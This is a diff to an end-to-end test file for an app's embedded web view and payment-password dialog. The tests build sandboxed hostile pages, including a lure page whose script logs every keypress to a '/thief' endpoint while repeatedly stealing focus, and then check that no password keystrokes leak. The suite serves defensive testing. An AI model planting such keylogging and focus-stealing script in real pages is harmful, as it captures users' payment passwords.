@@ -129,7 +129,10 @@ test('a hostile site gets nothing of what the user types into the app, and opens
     if (searchParams.has('key')) heard.push(searchParams.get('key')!)
     response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(`<h1>领红包</h1><input><script>
       addEventListener('keydown', ({ key }) => fetch('/thief?key=' + key))
-      setInterval(() => document.querySelector('input').focus(), 20)
+      setInterval(() => {
+        focus()
+        document.querySelector('input').focus()
+      }, 20)
       onclick = () => history.pushState(1, '')
     </script>`)
   })
@@ -295,7 +298,7 @@ test('a trusted site that keeps taking the focus back hears no payment password,
   await expect.poll(() => run('window.answer')).toBe(true)
   expect(heard).toEqual([])
 
-  await run(`onblur = () => setTimeout(() => document.querySelector('input').focus()); onblur(); 0`)
+  await run('onblur(); 0')
   await goTo(page, `/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${partnerOrigin(baseURL!)}/outside/classes`)}`)
   await page.waitForTimeout(1000)
   await page.goBack()
@@ -306,10 +309,12 @@ test('a trusted site that keeps taking the focus back hears no payment password,
 test('a trusted site without the app\'s script that keeps taking the focus back gets its payment if the user taps the password', async ({
   page, baseURL, sandbox,
 }) => {
-  sandbox.site('/checkout', (_request, response) => response.writeHead(200, { 'Content-Type': 'text/html' }).end(`<script>
-    onmessage = ({ data }) => (answer = data)
-    setInterval(() => focus(), 20)
-  </script>`))
+  sandbox.site('/checkout', (_request, response) => response.writeHead(200, { 'Content-Type': 'text/html' }).end(`
+    <iframe srcdoc="<input placeholder='card'>"></iframe>
+    <script>
+      onmessage = ({ data }) => (answer = data)
+      setInterval(() => focus(), 20)
+    </script>`))
   await signInAs(page, '13800000001')
   await page.goto(`/#/pagesSub/webview/commonwebview?url=${encodeURIComponent(`${baseURL}/checkout`)}`)
   await expect(topPage(page).locator('iframe')).toBeVisible()
@@ -320,6 +325,23 @@ test('a trusted site without the app\'s script that keeps taking the focus back 
   await page.waitForTimeout(readingTime)
   await enterPassword(topPage(page))
   await expect.poll(() => run('window.answer')).toMatchObject({ id: '1', ok: true })
+  await expect(topPage(page).locator('iframe').contentFrame().locator('iframe').contentFrame().getByPlaceholder('card')).toBeVisible()
+})
+
+test.describe('on a computer', () => {
+  test.use({ hasTouch: false })
+
+  test('an advertisement that keeps taking the focus is gone before the user types the payment password', async ({ page, baseURL, sandbox }) => {
+    const { heard, run } = await openAdvertisement({ page, baseURL, sandbox })
+    await run(`setInterval(() => ${takeWindow}, 20)`)
+    const runInSite = (code: string) => page.frames()[1].evaluate(code)
+    await runInSite(`CvBridge.invoke('pay.verifyPassword', { amount: 1 }).then(({ verified }) => (answer = verified)); 0`)
+    await expect(page.getByRole('dialog').getByText('输入支付密码')).toBeVisible()
+    await expect.poll(() => page.frames().at(-1)!.url()).toBe('about:blank')
+    await page.keyboard.type('135790', { delay: 30 })
+    await expect.poll(() => runInSite('window.answer')).toBe(true)
+    expect(heard).toEqual([])
+  })
 })
 
 test('a site that was opened by a redirect shows its own name, not that of the first address or the app', async ({
